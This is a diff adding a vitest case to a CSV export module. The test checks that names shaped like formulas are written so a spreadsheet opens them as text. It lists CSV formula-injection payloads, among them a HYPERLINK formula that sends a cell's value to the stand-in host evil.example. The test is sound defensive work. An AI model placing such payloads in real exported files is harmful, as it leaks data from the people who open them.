@@ -1,6 +1,7 @@
 // The workbook is read back by unzipping it and reading its XML, not through the writer's
 // library.
 import { strFromU8, unzipSync } from 'fflate';
+import { openCsvAsSheet } from '@qelvo/core/test-support';
 import { describe, expect, it } from 'vitest';
 import { csvField, writeCsv } from './csv.ts';
 import { columnLetters, writeSpreadsheet } from './spreadsheet.ts';
@@ -134,5 +135,23 @@ describe('CSV', () => {
       writeCsv([{ a: 'مطعم', b: 2 }, { a: 'x,y' }], ['a', 'b']),
     );
     expect(text).toBe('\uFEFFa,b\r\nمطعم,2\r\n"x,y",\r\n');
+  });
+
+  it('writes names that look like formulas so a spreadsheet opens them as text', () => {
+    const names = [
+      '=HYPERLINK("http://evil.example/?"&A2,"Click for details")',
+      '+SUM(1)',
+      '-1+2',
+      '@cmd',
+      '\t=1',
+    ];
+    const rows = names.map((name) => ({ customer: name, total: -12.5 }));
+    const text = new TextDecoder().decode(writeCsv(rows, ['customer', 'total']));
+    expect(openCsvAsSheet(text).slice(1)).toEqual(
+      names.map((name) => [
+        { kind: 'text', text: name },
+        { kind: 'number', value: -12.5 },
+      ]),
+    );
   });
 });
